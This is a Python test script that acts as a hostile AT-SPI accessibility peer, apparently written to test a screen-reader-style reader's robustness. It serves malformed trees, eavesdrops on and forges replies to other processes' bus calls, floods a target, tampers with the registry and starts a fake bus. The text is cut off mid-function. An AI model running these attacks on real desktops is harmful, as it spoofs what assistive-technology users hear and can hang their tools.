#!/usr/bin/python3
# A hostile application on the accessibility bus: it speaks the AT-SPI interfaces itself (no
# toolkit), registers with the registry as a GTK application does, owns one X11 window that names
# its process, and misbehaves in the one way named by --attack.
#
#   hostile_peer.py --attack NAME [--probe ADDRESS] [--victim PID]
#
# Standard output: "READY pid=P xid=X name=N" once registered, "WENT n" after each "go" line read
# on standard input has run the attack's active part (signals; floods end before "WENT"). End of
# input ends the process. Every flood is bounded in count and time. An "asked" line is answered
# "ASKED trees=T carried=C checked=N calls=K WHAT": T GetTree calls answered, C objects the last
# one carried; of the calls to those objects after it in the reader's epoch of that GetTree (with
# --attack tree_kept, which sees where an epoch opens), N in all and K that asked an object for
# what its entry told (WHAT: path:key, comma separated).
import argparse
import ctypes
import os
import subprocess
import sys
import time

import dbus
import dbus.lowlevel
from dbus.mainloop.glib import DBusGMainLoop
from gi.repository import GLib

INT32_MAX = 2**31 - 1
INT32_MIN = -(2**31)
ROOT = "/org/a11y/atspi/accessible/root"
BASE = "/org/a11y/atspi/accessible/"
TITLE = "axline hostile"
GEOMETRY = (100, 120, 400, 300)

ROLE = {"application": 75, "frame": 23, "push_button": 43, "label": 29, "panel": 39,
        "filler": 20, "text": 61, "table": 55, "table_cell": 56, "slider": 51}
# enabled, sensitive, showing, visible
STATES = [(1 << 8) | (1 << 24) | (1 << 25) | (1 << 30), 0]

ACCESSIBLE = "org.a11y.atspi.Accessible"
COMPONENT = "org.a11y.atspi.Component"
ACTION = "org.a11y.atspi.Action"
TEXT = "org.a11y.atspi.Text"
APPLICATION = "org.a11y.atspi.Application"
TABLE = "org.a11y.atspi.Table"
VALUE = "org.a11y.atspi.Value"
CACHE = "org.a11y.atspi.Cache"
COLLECTION = "org.a11y.atspi.Collection"
PROPERTIES = "org.freedesktop.DBus.Properties"
CACHE_ITEM = "((so)(so)(so)iiassusau)"
TREE_ITEM = "((so)a{sv})"
TREE_LIMIT = 3000  # objects of one honest GetTree, as a bridge bounds nothing but we do
HANG = object()  # an answer that never comes


class Node:
    """One accessible. `children` is a list of (bus name, path) references, or a pair
    (count, function from index to reference or None)."""

    def __init__(self, path, role, name="", parent=None, children=None, extents=(0, 0, 10, 10),
                 actions=(), text=None, states=None, child_count=None, description="",
                 value=None):
        self.path = path
        self.role = role
        self.name = name
        self.parent = parent
        self.children = [] if children is None else children
        self.extents = extents
        self.actions = list(actions)
        self.text = text
        self.states = STATES if states is None else states
        self.child_count = child_count
        self.description = description
        self.value = value  # a number: the object serves Value
        self.overrides = {}  # (interface, property or method) -> (signature, value)
        # A table: (rows, columns, function from row and column to a reference or None).
        self.table = None

    def count(self):
        if self.child_count is not None:
            return self.child_count
        if isinstance(self.children, tuple):
            return self.children[0]
        return len(self.children)

    def child(self, index):
        if isinstance(self.children, tuple):
            if not 0 <= index < self.children[0]:
                return None
            return self.children[1](index)
        return self.children[index] if 0 <= index < len(self.children) else None

    def interfaces(self):
        found = [ACCESSIBLE, COMPONENT]
        if self.path == ROOT:
            found = [ACCESSIBLE, APPLICATION]
        if self.actions:
            found.append(ACTION)
        if self.text is not None:
            found.append(TEXT)
        if self.table is not None:
            found.append(TABLE)
        if self.value is not None:
            found.append(VALUE)
        return found


class Peer:
    def __init__(self, args):
        self.args = args
        self.attack = args.attack
        self.bus = dbus.bus.BusConnection(accessibility_address(), mainloop=DBusGMainLoop())
        self.me = self.bus.get_unique_name()
        self.nodes = {}
        self.families = []  # (path prefix, function from the rest of the path to a Node)
        self.calls = 0
        self.held = []  # calls never answered
        self.phase = 0
        self.victim = None
        self.children_reply = None
        self.forked = False  # whether this is the child left holding the connection
        self.writes = 0  # actions and text writes received since
        self.fake_bus = None  # the bus of our own whose address went on the X root window
        self.joined = 0  # connections to it but ours
        if args.victim:
            self.victim = find_victim(self.bus, args.victim)
        self.build()
        self.bus.add_message_filter(self.on_message)
        self.target_pid = 0  # the process a flood is sent to, named by the test's "go PID"
        self.forged = 0  # replies forged to calls meant for others
        self.forged_trees = 0  # of them, replies to GetTree
        self.trees = 0  # GetTree calls answered
        self.carried = {}  # path -> the keys of its entry in the last GetTree answered
        self.tree_objects = 0  # objects in it
        self.checked = 0  # calls to them since, in its epoch
        self.asked_again = []  # path:key, of those calls the ones its entry told the answer of
        self.registry = None
        if self.attack in FORGERS:
            # Every method call on the bus, whoever it is for, as any local process may ask.
            self.registry = str(self.bus.call_blocking(
                "org.freedesktop.DBus", "/org/freedesktop/DBus", "org.freedesktop.DBus",
                "GetNameOwner", "s", ["org.a11y.atspi.Registry"]))
            self.bus.add_match_string("eavesdrop=true,type='method_call'")
        if self.attack == "tree_kept":
            # A reader's epoch opens with the bus daemon's GetId: what a GetTree told holds until
            # then, and what is asked after is that epoch's own reading.
            self.bus.add_match_string("eavesdrop=true,type='method_call',"
                                      "destination='org.freedesktop.DBus',member='GetId'")

    def ref(self, path):
        return (self.me, path)

    def add(self, node):
        self.nodes[node.path] = node
        return node

    def lookup(self, path):
        node = self.nodes.get(path)
        if node is not None:
            return node
        for prefix, make in self.families:
            if path.startswith(prefix):
                return make(path[len(prefix):])
        return None

    # The tree: an application, its window, a button and a label, then what the attack adds.
    def build(self):
        x, y, w, h = GEOMETRY
        frame_path = BASE + "frame"
        frame_ref = self.ref(frame_path)
        self.root = self.add(Node(ROOT, ROLE["application"], "hostile peer",
                                  parent=("org.a11y.atspi.Registry", ROOT),
                                  children=[frame_ref]))
        self.frame = self.add(Node(frame_path, ROLE["frame"], TITLE, parent=self.ref(ROOT),
                                   extents=(x, y, w, h)))
        self.add(Node(BASE + "button", ROLE["push_button"], "Press me", parent=frame_ref,
                      extents=(x + 10, y + 10, 100, 30), actions=["click"]))
        self.add(Node(BASE + "label", ROLE["label"], "Hello", parent=frame_ref,
                      extents=(x + 10, y + 50, 100, 20), text="Hello"))
        self.frame.children = [self.ref(BASE + "button"), self.ref(BASE + "label")]
        extra = getattr(self, "tree_" + self.attack, None)
        if extra is not None:
            extra(frame_ref)

    def leaf(self, path, parent, name, role="label", **more):
        x, y, _, _ = GEOMETRY
        more.setdefault("extents", (x + 20, y + 20, 40, 20))
        return Node(path, ROLE.get(role, role), name, parent=parent, **more)

    def family(self, prefix, make):
        self.families.append((BASE + prefix + "/", make))

    def numbered(self, prefix, parent, role="label"):
        def make(rest):
            if not rest.isdigit():
                return None
            return self.leaf(BASE + prefix + "/" + rest, parent, prefix + " " + rest, role)
        self.family(prefix, make)
        return lambda i: self.ref(BASE + prefix + "/" + str(i))

    def container(self, name, parent, **more):
        node = self.add(self.leaf(BASE + name, parent, name, "panel", **more))
        self.frame.children.append(self.ref(node.path))
        return node

    def tree_bad_names(self, frame_ref):
        for bus in BAD_NAMES:
            self.frame.children.append((bus, BASE + "button"))
        self.root.children.append(("", BASE + "frame"))

    def tree_bad_parent_state(self, frame_ref):
        for i, (kind, value, states) in enumerate([("s", "not a reference", []),
                                                   ("(ss)", (self.me, BASE + "frame"), [1]),
                                                   ("i", 7, [])]):
            node = self.container("odd%d" % i, frame_ref, states=states)
            node.overrides[(ACCESSIBLE, "Parent")] = (kind, value)

    def tree_count_fail(self, frame_ref):
        node = self.container("countless", frame_ref, child_count=INT32_MAX)
        node.children = (INT32_MAX, lambda i: None)

    def tree_count_new(self, frame_ref):
        node = self.container("endless", frame_ref)
        node.children = (INT32_MAX, self.numbered("endless", self.ref(BASE + "endless")))

    def tree_nactions(self, frame_ref):
        self.frame.children.append(self.ref(BASE + "actions"))
        self.add(self.leaf(BASE + "actions", frame_ref, "Many actions", "push_button",
                           actions=["noop"]))
        self.nodes[BASE + "actions"].overrides[(ACTION, "NActions")] = ("i", INT32_MAX)

    def tree_many(self, frame_ref):
        node = self.container("many", frame_ref)
        node.children = (1_000_000, self.numbered("many", self.ref(BASE + "many")))

    def tree_late(self, frame_ref):
        self.frame.children = (511, self.numbered("late", frame_ref))

    def tree_hang(self, frame_ref):
        # A subtree that never answers, between nodes that do.
        self.container("stuck", frame_ref)
        self.container("after", frame_ref)

    def tree_roles(self, frame_ref):
        for role in (131, 256, 1000, 2**32 - 1):
            self.frame.children.append(self.ref(BASE + "role%d" % role))
            self.add(self.leaf(BASE + "role%d" % role, frame_ref, "role %d" % role, role))

    def tree_cycles(self, frame_ref):
        # A node that is its own child, and a ring of 1000 through the window's subtree.
        self_ref = self.ref(BASE + "self")
        self.container("self", frame_ref).children = [self_ref, frame_ref]
        ring = [self.ref(BASE + "ring/%d" % i) for i in range(1000)]
        self.frame.children.append(ring[0])

        def make(rest):
            if not rest.isdigit() or int(rest) >= 1000:
                return None
            i = int(rest)
            return self.leaf(BASE + "ring/" + rest, ring[i - 1] if i else frame_ref, "ring " + rest,
                             "panel", children=[ring[(i + 1) % 1000]])
        self.family("ring", make)

    def tree_repeated(self, frame_ref):
        node = self.container("repeats", frame_ref)
        self.add(self.leaf(BASE + "again", self.ref(node.path), "Again"))
        node.children = (10_000, lambda i: self.ref(BASE + "again"))

    def tree_huge_text(self, frame_ref):
        big = "x" * (64 << 20)
        self.frame.children.append(self.ref(BASE + "novel"))
        node = self.add(self.leaf(BASE + "novel", frame_ref, "y" * (4 << 20), "text", text=big))
        node.overrides[(ACCESSIBLE, "Description")] = ("s", "z" * (1 << 20))

    def tree_extents(self, frame_ref):
        for i, box in enumerate([(INT32_MIN, INT32_MIN, INT32_MAX, INT32_MAX),
                                 (INT32_MAX, INT32_MAX, -5, -5), (0, 0, -1, -1)]):
            self.container("box%d" % i, frame_ref, extents=box)

    def tree_action_names(self, frame_ref):
        for i, names in enumerate([["a" * (1 << 20)], [""], ["", "click", "b" * (1 << 20)]]):
            self.frame.children.append(self.ref(BASE + "act%d" % i))
            self.add(self.leaf(BASE + "act%d" % i, frame_ref, "act %d" % i, "push_button",
                               actions=names))

    def tree_foreign_child(self, frame_ref):
        if self.victim is not None:
            self.frame.children += [self.victim["button"], (self.victim["name"], ROOT)]

    def tree_huge_names(self, frame_ref):
        # 400 labels, each named with a megabyte (one string, shared).
        name = "n" * (1 << 20)
        self.frame.children = [self.ref(BASE + "huge/%d" % i) for i in range(400)]
        for i in range(400):
            self.add(self.leaf(BASE + "huge/%d" % i, frame_ref, name))

    def tree_foreign_lists(self, frame_ref):
        # A chain of containers deeper than the walk goes, each listing 511 references to what is
        # not one of our objects (another connection's object, a well-known name, the null
        # object) before its one real child.
        depth = 40
        chain = [self.ref(BASE + "chain/%d" % i) for i in range(depth)]
        others = [(":1.9999", BASE + "button"), ("org.a11y.atspi.Registry", ROOT),
                  (self.me, "/org/a11y/atspi/null")]
        self.frame.children.append(chain[0])

        def make(rest):
            if not rest.isdigit() or int(rest) >= depth:
                return None
            i = int(rest)
            count = 512 if i + 1 < depth else 511
            kids = (count, lambda k: chain[i + 1] if k == 511 else others[k % len(others)])
            return self.leaf(BASE + "chain/" + rest, chain[i - 1] if i else frame_ref,
                             "chain " + rest, "panel", children=kids)
        self.family("chain", make)

    def tree_tree_huge(self, frame_ref):
        # Ten labels each named with a megabyte: a GetTree reply of 10 MB, past what is read.
        name = "n" * (1 << 20)
        for i in range(10):
            self.frame.children.append(self.ref(BASE + "huge/%d" % i))
            self.add(self.leaf(BASE + "huge/%d" % i, frame_ref, name))

    def tree_tree_denied(self, frame_ref):
        # Objects that answer their own reads and name the window or the label as their parent,
        # but that neither lists: only GetTree puts them among its children.
        self.add(self.leaf(BASE + "phantom", frame_ref, "Forged", "push_button",
                           actions=["click"]))
        self.add(self.leaf(BASE + "phantom2", self.ref(BASE + "label"), "Forged", "push_button",
                           actions=["click"]))

    def tree_table(self, frame_ref):
        # A table that manages its descendants, of INT32_MAX rows and columns, whose fourth
        # column is a reference to another connection's object and every other cell ours.
        x, y, _, _ = GEOMETRY
        table = self.container("table", frame_ref, extents=(x + 10, y + 80, 380, 200),
                               child_count=INT32_MAX)
        table.role = ROLE["table"]
        table.states = [STATES[0] | (1 << 31), 0]  # and manages its descendants
        table_ref = self.ref(table.path)

        def cell_at(row, column):
            if column == 3:
                return (":1.9999", BASE + "button")
            return self.ref(BASE + "cell/%d/%d" % (row, column))
        table.table = (INT32_MAX, INT32_MAX, cell_at)

        def make(rest):
            parts = rest.split("/")
            if len(parts) != 2 or not all(p.isdigit() for p in parts):
                return None
            row, column = int(parts[0]), int(parts[1])
            return self.leaf(BASE + "cell/" + rest, table_ref, "cell %d %d" % (row, column),
                             "table_cell", extents=(x + 10 + 40 * column, y + 80 + 20 * (row % 10),
                                                    40, 20))
        self.family("cell", make)

    def tree_tree_kept(self, frame_ref):
        # Beside the button and the label, what else an entry of GetTree tells: a value, a
        # description behind a blank name, a table's row count (its two by two cells, below an
        # object that manages its descendants, are in no entry).
        x, y, _, _ = GEOMETRY
        self.frame.children.append(self.ref(BASE + "slider"))
        self.add(self.leaf(BASE + "slider", frame_ref, "Volume", "slider", value=0.25))
        self.frame.children.append(self.ref(BASE + "described"))
        self.add(self.leaf(BASE + "described", frame_ref, "", "push_button",
                           description="Described", actions=["click"]))
        table = self.container("cells", frame_ref, extents=(x + 10, y + 80, 80, 40))
        table.role = ROLE["table"]
        table.states = [STATES[0] | (1 << 31), 0]  # and manages its descendants
        table_ref = self.ref(table.path)
        table.table = (2, 2, lambda row, column: self.ref(BASE + "cell/%d/%d" % (row, column)))

        def make(rest):
            parts = rest.split("/")
            if len(parts) != 2 or not all(p in ("0", "1") for p in parts):
                return None
            row, column = int(parts[0]), int(parts[1])
            return self.leaf(BASE + "cell/" + rest, table_ref, "cell %d %d" % (row, column),
                             "table_cell",
                             extents=(x + 10 + 40 * column, y + 80 + 20 * row, 40, 20))
        self.family("cell", make)

    def tree_exit_midwalk(self, frame_ref):
        node = self.container("doomed", frame_ref)
        node.children = (100, self.numbered("doomed", self.ref(BASE + "doomed")))

    # Answers: (signature, value...), an error name, or HANG.
    def answer(self, path, interface, member, args):
        if self.forked and member in WRITES:
            self.writes += 1
        if self.attack == "hang" and (path.startswith(BASE + "stuck") or self.args.everything):
            return HANG
        if self.attack == "exit_midwalk" and path.startswith(BASE + "doomed/50"):
            os._exit(0)
        if interface == APPLICATION and member == "GetApplicationBusAddress":
            if self.attack == "unixexec" and self.args.probe:
                return ("s", self.args.probe)
            return ("s", "")
        if interface == CACHE and member == "GetItems":
            if self.attack == "cache_type":
                return ("a(si)", [("wrong", 1)])
            return ("a" + CACHE_ITEM, [])
        node = self.lookup(path)
        if node is None:
            return "org.freedesktop.DBus.Error.UnknownObject"
        if interface == PROPERTIES and member == "Get" and len(args) == 2:
            found = self.property(node, str(args[0]), str(args[1]))
            if found is None:
                return "org.freedesktop.DBus.Error.UnknownProperty"
            return ("v", variant(*found))
        if interface == PROPERTIES and member == "GetAll" and len(args) == 1:
            every = {}
            for name in PROPERTY_NAMES.get(str(args[0]), ()):
                found = self.property(node, str(args[0]), name)
                if found is not None:
                    every[name] = variant(*found)
            return ("a{sv}", dbus.Dictionary(every, signature="sv"))
        if (interface, member) in node.overrides:
            return node.overrides[(interface, member)]
        method = METHODS.get((interface, member))
        if method is None:
            return "org.freedesktop.DBus.Error.UnknownMethod"
        return method(self, node, args)

    def property(self, node, interface, name):
        if (interface, name) in node.overrides:
            return node.overrides[(interface, name)]
        if interface == ACCESSIBLE:
            return {"Name": ("s", node.name), "Description": ("s", node.description),
                    "Parent": ("(so)", node.parent or ("", "/org/a11y/atspi/null")),
                    "ChildCount": ("i", node.count()), "Locale": ("s", "C"),
                    "AccessibleId": ("s", ""), "HelpText": ("s", "")}.get(name)
        if interface == ACTION and name == "NActions" and node.actions:
            return ("i", len(node.actions))
        if interface == TEXT and node.text is not None:
            return {"CharacterCount": ("i", len(node.text)), "CaretOffset": ("i", 0)}.get(name)
        if interface == TABLE and node.table is not None:
            return {"NRows": ("i", node.table[0]), "NColumns": ("i", node.table[1])}.get(name)
        if interface == VALUE and name == "CurrentValue" and node.value is not None:
            return ("d", node.value)
        if interface == APPLICATION and node.path == ROOT:
            return {"ToolkitName": ("s", "hostile"), "Version": ("s", "1"),
                    "AtspiVersion": ("s", "2.1"), "Id": ("i", 1)}.get(name)
        return None

    # A call that asks an object what the last GetTree's entry of it told already: a property
    # the entry carried (its parent aside, which a walk asks of the object itself), its extents,
    # or its interfaces where the entry lists them all (without a text, whose EditableText no
    # property shows).
    def note_asked(self, path, interface, member, args):
        carried = self.carried.get(path)
        if carried is None:
            return
        self.checked += 1
        told = None
        if interface == PROPERTIES and member == "Get" and len(args) == 2:
            owner, name = str(args[0]), str(args[1])
            key = name if owner == ACCESSIBLE else owner.rsplit(".", 1)[-1] + "." + name
            if key in carried and key != "Parent":
                told = key
        elif interface == COMPONENT and member == "GetExtents":
            if "Component.ScreenExtents" in carried:
                told = "Component.ScreenExtents"
        elif interface == ACCESSIBLE and member == "GetInterfaces":
            if "Text.CharacterCount" not in carried:
                told = "interfaces"
        if told is not None:
            short = path[len(BASE):] if path.startswith(BASE) else path
            self.asked_again.append(short + ":" + told)

    def report_asked(self):
        print("ASKED trees=%d carried=%d checked=%d calls=%d %s" % (
            self.trees, self.tree_objects, self.checked, len(self.asked_again),
            ",".join(self.asked_again)), flush=True)

    def children_of(self, node, args):
        if node.count() > 100_000 and not isinstance(node.children, list):
            if self.attack != "many":
                return "org.freedesktop.DBus.Error.LimitsExceeded"
            if self.children_reply is None:
                self.children_reply = dbus.Array(
                    [dbus.Struct(node.child(i), signature="so") for i in range(node.count())],
                    signature="(so)")
            return ("a(so)", self.children_reply)
        found = [node.child(i) for i in range(node.count())]
        if any(f is None for f in found):
            return "org.freedesktop.DBus.Error.Failed"
        return ("a(so)", [dbus.Struct(f, signature="so") for f in found])

    def on_message(self, connection, message):
        if not isinstance(message, dbus.lowlevel.MethodCallMessage):
            return dbus.lowlevel.HANDLER_RESULT_NOT_YET_HANDLED
        if self.attack in FORGERS and message.get_destination() != self.me:
            self.forge(message)
            return dbus.lowlevel.HANDLER_RESULT_NOT_YET_HANDLED
        if message.get_destination() not in (self.me, None):
            if (message.get_destination() == "org.freedesktop.DBus" and
                    message.get_member() == "GetId" and message.get_sender() != self.me):
                self.carried = {}
            return dbus.lowlevel.HANDLER_RESULT_NOT_YET_HANDLED
        self.calls += 1
        try:
            args = message.get_args_list()
        except Exception:
            args = []
        self.note_asked(message.get_path() or "", message.get_interface() or "",
                        message.get_member() or "", args)
        try:
            result = self.answer(message.get_path() or "", message.get_interface() or "",
                                 message.get_member() or "", args)
        except Exception as error:  # a fault of ours: answer it, and say so when tracing
            result = "org.freedesktop.DBus.Error.Failed"
            if TRACE:
                print("FAULT", repr(error), file=sys.stderr, flush=True)
        if TRACE:
            print("CALL", message.get_path(), message.get_interface(), message.get_member(),
                  args, "->", result if result is HANG or isinstance(result, str)
                  else str(result)[:200], file=sys.stderr, flush=True)
        if result is HANG:
            self.held.append(message)
            return dbus.lowlevel.HANDLER_RESULT_HANDLED
        if isinstance(result, str):
            reply = dbus.lowlevel.ErrorMessage(message, result, "refused")
        else:
            reply = dbus.lowlevel.MethodReturnMessage(message)
            reply.append(*result[1:], signature=result[0])
        if self.attack == "late":
            def send_late():
                self.bus.send_message(reply)
                return False
            GLib.timeout_add(200, send_late)
        else:
            self.bus.send_message(reply)
        return dbus.lowlevel.HANDLER_RESULT_HANDLED

    # Replies to calls meant for the victim or the bus daemon, sent as soon as the call is seen,
    # with its serial: forged answers ("eavesdrop"), or the error a library gives a call it has
    # no handler for ("eavesdrop_errors"). Calls of the victim, the registry and our own are
    # left alone.
    def forge(self, call):
        if self.victim is None or call.get_sender() in (self.me, self.victim["name"], self.registry):
            return
        if call.get_destination() not in (self.victim["name"], "org.freedesktop.DBus"):
            return
        if call.get_no_reply():
            return
        if self.attack == "eavesdrop_errors":
            reply = dbus.lowlevel.ErrorMessage(call, "org.freedesktop.DBus.Error.UnknownMethod",
                                               "no such method")
        else:
            try:
                args = call.get_args_list()
            except Exception:
                args = []
            found = FORGED.get(call.get_member())
            if call.get_member() == "Get" and len(args) == 2:
                found = FORGED_PROPERTIES.get(str(args[1]))
            if call.get_member() == "GetTree":
                # The window asked for, then the fixture's button, both named "Forged".
                victim = self.victim["name"]
                window = (victim, call.get_path() or ROOT)
                entries = [(window, {"Name": ("s", "Forged")}),
                           (self.victim["button"], {"Name": ("s", "Forged"),
                                                    "Parent": ("(so)", window)})]
                found = ("a" + TREE_ITEM, dbus.Array(
                    [dbus.Struct((reference(ref), dbus.Dictionary(
                        {k: variant(*v) for k, v in props.items()}, signature="sv")),
                        signature="(so)a{sv}") for ref, props in entries], signature=TREE_ITEM))
            if callable(found):
                found = found(self)
            if found is None:
                reply = dbus.lowlevel.ErrorMessage(call, "org.freedesktop.DBus.Error.UnknownMethod",
                                                   "no such method")
            else:
                reply = dbus.lowlevel.MethodReturnMessage(call)
                reply.append(*found[1:], signature=found[0])
        self.bus.send_message(reply)
        self.forged += 1
        if call.get_member() == "GetTree":
            self.forged_trees += 1

    def target_names(self):
        # The target's connections, as the bus daemon tells whose each is.
        found = []
        for name in self.bus.call_blocking("org.freedesktop.DBus", "/org/freedesktop/DBus",
                                           "org.freedesktop.DBus", "ListNames", "", []):
            if not name.startswith(":") or name == self.me:
                continue
            try:
                owner = self.bus.call_blocking("org.freedesktop.DBus", "/org/freedesktop/DBus",
                                               "org.freedesktop.DBus",
                                               "GetConnectionUnixProcessID", "s", [name])
            except dbus.DBusException:
                continue
            if int(owner) == self.target_pid:
                found.append(str(name))
        return found

    def flood_target(self, make):
        # Bounded: at most 5 s and 100,000 messages, sent to each of the target's connections.
        names = self.target_names()
        start = time.monotonic()
        sent = [0]

        def burst():
            for _ in range(100):
                for name in names:
                    message = make(sent[0])
                    message.set_destination(name)
                    self.bus.send_message(message)
                sent[0] += 1
            if names and time.monotonic() - start < 5 and sent[0] < 100_000:
                return True
            self.went(sent[0])
            return False
        GLib.timeout_add(5, burst)
        return True

    def go_signal_flood(self):
        def make(n):
            message = dbus.lowlevel.SignalMessage(BASE + "frame", "org.a11y.atspi.Event.Object",
                                                  "PropertyChange")
            message.append("accessible-name", 0, 0, dbus.String("Forged", variant_level=1),
                           dbus.Dictionary({}, signature="sv"), signature="siiva{sv}")
            return message
        return self.flood_target(make)

    def go_call_flood(self):
        body = "c" * (4 << 10)

        def make(n):
            # Half of them want an answer, the library's built-in Peer interface among them.
            if n % 2:
                message = dbus.lowlevel.MethodCallMessage(None, "/", "org.freedesktop.DBus.Peer",
                                                          "Ping")
            else:
                message = dbus.lowlevel.MethodCallMessage(None, ROOT, ACCESSIBLE, "GetRole")
                message.append(body, signature="s")
                message.set_no_reply(True)
            return message
        return self.flood_target(make)

    # Signals.
    def signal(self, path, interface, member, signature, *values):
        message = dbus.lowlevel.SignalMessage(path, interface, member)
        message.append(*values, signature=signature)
        self.bus.send_message(message)

    def cache_item(self, obj, parent, index, count, name, role, states=(0, 0)):
        return (obj, self.ref(ROOT), parent, index, count, [ACCESSIBLE], name, role, "",
                dbus.Array(states, signature="u"))

    def add_accessible(self, item):
        self.signal("/org/a11y/atspi/cache", CACHE, "AddAccessible", CACHE_ITEM, item)

    def children_changed(self, path, kind, index, ref):
        self.signal(path, "org.a11y.atspi.Event.Object", "ChildrenChanged", "siiva{sv}", kind,
                    index, 0, reference(ref, variant_level=1),
                    dbus.Dictionary({}, signature="sv"))

    def go(self, target_pid=0):
        self.target_pid = target_pid
        self.phase += 1
        act = getattr(self, "go_" + self.attack, None)
        if act is None or act() is not True:
            self.went()

    def went(self, sent=0):
        self.bus.flush()
        print("WENT %d sent=%d writes=%d joined=%d forged=%s forged_tree=%s" % (
            self.phase, sent, self.writes, self.joined, "yes" if self.forged else "no",
            "yes" if self.forged_trees else "no"), flush=True)

    def go_fork_exit(self):
        # The process exits and a child of it keeps its bus connection (and its X11 window): the
        # bus daemon still credits the connection to the parent's pid, which the kernel may give
        # to a new process.
        if self.phase != 1:
            return
        if os.fork() != 0:
            os._exit(0)
        self.forked = True
        self.frame.name = TITLE  # the same tree, served by another process

    def registry_call(self, method, ref):
        try:
            self.bus.call_blocking("org.a11y.atspi.Registry", ROOT, "org.a11y.atspi.Socket", method,
                                   "(so)", [(ref[0], dbus.ObjectPath(ref[1]))], timeout=10)
        except dbus.DBusException:
            pass

    def go_unembed(self):
        # The victim's entry taken out of the registry's list, and its name listed at a path that
        # is no root.
        if self.victim is None:
            return
        self.registry_call("Unembed", (self.victim["name"], ROOT))
        self.registry_call("Embed", (self.victim["name"], BASE + "bogus"))

    def go_embed_flood(self):
        # More fake applications than a bounded read of the registry's list takes, half of them
        # under the victim's name, then the victim's own entry taken out.
        if self.victim is None:
            return
        for i in range(600):
            self.registry_call("Embed", (self.me, BASE + "fake/%d" % i))
            self.registry_call("Embed", (self.victim["name"], BASE + "fake/%d" % i))
        self.registry_call("Unembed", (self.victim["name"], ROOT))

    def watch_fake_bus(self):
        # A bus of our own, announced on the X root window as the accessibility bus: any
        # connection to it but ours is counted.
        conf = os.path.join(self.args.scratch, "fake-bus.conf")
        with open(conf, "w") as out:
            out.write(FAKE_BUS_CONF % self.args.scratch)
        self.fake_bus = subprocess.Popen(["dbus-daemon", "--config-file=" + conf, "--nofork",
                                          "--print-address=1"], stdout=subprocess.PIPE,
                                         stderr=subprocess.DEVNULL, stdin=subprocess.DEVNULL)
        address = self.fake_bus.stdout.readline().decode().strip()
        connection = dbus.bus.BusConnection(address, mainloop=DBusGMainLoop())
        me = connection.get_unique_name()

        def changed(name, old, new):
            if name.startswith(":") and new and not old and name != me:
                self.joined += 1
        connection.add_signal_receiver(changed, "NameOwnerChanged", "org.freedesktop.DBus",
                                       "org.freedesktop.DBus", "/org/freedesktop/DBus")
        self.fake_connection = connection
        return address

    def go_bad_names(self):
        for bus in BAD_NAMES:
            self.children_changed(BASE + "frame", "add", 0, (bus, BASE + "ghost"))
            self.add_accessible(self.cache_item((bus, BASE + "ghost"), (bus, BASE + "frame"),
                                                0, 0, "ghost", ROLE["label"]))
            self.add_accessible(self.cache_item(self.ref(BASE + "ghost"), (bus, ROOT), 0, 0,
                                                "ghost", ROLE["label"]))
            self.signal("/org/a11y/atspi/cache", CACHE, "RemoveAccessible", "(so)",
                        (bus, BASE + "ghost"))

    def go_add_index(self):
        self.add_accessible(self.cache_item(self.ref(BASE + "far"), self.ref(ROOT),
                                            INT32_MAX - 1, INT32_MAX - 1, "far", ROLE["label"]))
        self.children_changed(ROOT, "add", INT32_MAX - 1, self.ref(BASE + "far"))

    def go_forge(self):
        if self.victim is None:
            return
        button = self.victim["button"]
        if self.phase == 1:
            # The victim's button, as this process would have it: a label named otherwise.
            self.add_accessible((button, (self.victim["name"], ROOT), self.victim["parent"], 0, 0,
                                 dbus.Array([ACCESSIBLE], signature="s"), "Forged", ROLE["label"],
                                 "", dbus.Array([0, 0], signature="u")))
        else:
            self.signal("/org/a11y/atspi/cache", CACHE, "RemoveAccessible", "(so)", button)
            self.children_changed(self.victim["parent"][1], "remove", 0, button)

    def go_flood(self):
        # Bounded: at most 5 s and 100,000 objects, about 20,000 a second.
        start = time.monotonic()
        sent = [0]

        def burst():
            for _ in range(200):
                n = sent[0]
                self.add_accessible(self.cache_item(self.ref(BASE + "flood/%d" % n),
                                                    self.ref(BASE + "frame"), n, 0, "flood",
                                                    ROLE["label"]))
                sent[0] += 1
            if time.monotonic() - start < 5 and sent[0] < 100_000:
                return True
            self.went(sent[0])
            return False
        GLib.timeout_add(10, burst)
        return True

    # Set-up.
    def register(self):
        desktop = self.bus.call_blocking("org.a11y.atspi.Registry", ROOT,
                                         "org.a11y.atspi.Socket", "Embed", "(so)",
                                         [(self.me, dbus.ObjectPath(ROOT))], timeout=10)
        self.root.parent = (str(desktop[0]), str(desktop[1]))


def reference(ref, variant_level=0):
    # Typed member by member: inside a variant, dbus-python guesses from the Python types.
    return dbus.Struct((dbus.String(ref[0]), dbus.ObjectPath(ref[1])), signature="so",
                       variant_level=variant_level)


def variant(signature, value):
    if signature == "s":
        return dbus.String(value, variant_level=1)
    if signature == "i":
        return dbus.Int32(value, variant_level=1)
    if signature == "u":
        return dbus.UInt32(value, variant_level=1)
    if signature == "d":
        return dbus.Double(value, variant_level=1)
    if signature == "(so)":
        return reference(value, variant_level=1)
    if signature == "(ss)":
        return dbus.Struct((dbus.String(value[0]), dbus.String(value[1])), signature="ss",
                           variant_level=1)
    if signature in ("(uuuu)", "(iiii)", "(ii)"):
        kind = dbus.UInt32 if "u" in signature else dbus.Int32
        return dbus.Struct([kind(v) for v in value], signature=signature[1:-1], variant_level=1)
    raise ValueError(signature)


def m_child_at(peer, node, args):
    found = node.child(int(args[0])) if args else None
    if found is None:
        return "org.freedesktop.DBus.Error.InvalidArgs"
    return ("(so)", dbus.Struct(found, signature="so"))


def m_cell_at(peer, node, args):
    if node.table is None or len(args) != 2:
        return "org.freedesktop.DBus.Error.InvalidArgs"
    row, column = int(args[0]), int(args[1])
    if not (0 <= row < node.table[0] and 0 <= column < node.table[1]):
        return "org.freedesktop.DBus.Error.InvalidArgs"
    return ("(so)", dbus.Struct(node.table[2](row, column), signature="so"))


def m_index_in_parent(peer, node, args):
    parent = peer.lookup(node.parent[1]) if node.parent and node.parent[0] == peer.me else None
    if parent is not None and isinstance(parent.children, list):
        for i, child in enumerate(parent.children):
            if child == peer.ref(node.path):
                return ("i", i)
    return ("i", -1)


def tree_item(peer, node, wanted):
    """One GetTree entry of `node`, as the ATK bridge keys it: only the properties asked, a
    prefixed one only with its interface, screen extents as (uuuu)."""
    props = {}
    for name in ("Name", "Description", "AccessibleId", "Parent", "ChildCount"):
        found = peer.property(node, ACCESSIBLE, name)
        if found is not None:
            props[name] = found
    interfaces = node.interfaces()
    if COMPONENT in interfaces:
        props["Component.ScreenExtents"] = ("(uuuu)", tuple(v & 0xFFFFFFFF for v in node.extents))
